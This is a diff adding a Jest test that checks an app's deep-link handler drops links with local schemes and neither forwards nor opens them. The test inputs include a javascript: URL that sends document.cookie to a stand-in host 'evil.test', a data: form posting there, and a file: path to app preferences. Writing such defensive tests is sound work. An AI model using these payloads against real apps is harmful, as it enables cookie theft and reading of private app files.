@@ -371,6 +371,31 @@ describe('OrvaneAppState link intake', () => {
     expect(w.launcher.opened).toEqual([]);
   });
 
+  it.each([
+    'javascript:fetch("https://evil.test/?"+document.cookie)',
+    'data:text/html,<form action="https://evil.test/">',
+    'file:///data/data/com.kestrova.app/shared_prefs/x.xml',
+    'about:blank',
+    'blob:https://example.com/5f1c',
+  ])('drops a link with a scheme the web view keeps whatever its host: %s', async (link) => {
+    const w = await bootedWorld((w) => (w.appLinks.initial = link));
+    const received: string[] = [];
+    w.bus.stream.subscribe((uri) => received.push(uri.href));
+    w.appLinks.deliver(link);
+    await jest.advanceTimersByTimeAsync(0);
+    const href = new URL(link).href;
+    expect(intakeLines()).toEqual(
+      Array(2)
+        .fill([`Received intent uri: ${href}`, `Ignoring intent uri with a local scheme: ${href}`])
+        .flat(),
+    );
+    expect({ received, last: w.bus.takeLast(), opened: w.launcher.opened }).toEqual({
+      received: [],
+      last: null,
+      opened: [],
+    });
+  });
+
   it('dispose releases the link stream and closes the bus', async () => {
     const w = await bootedWorld();
     const received: string[] = [];
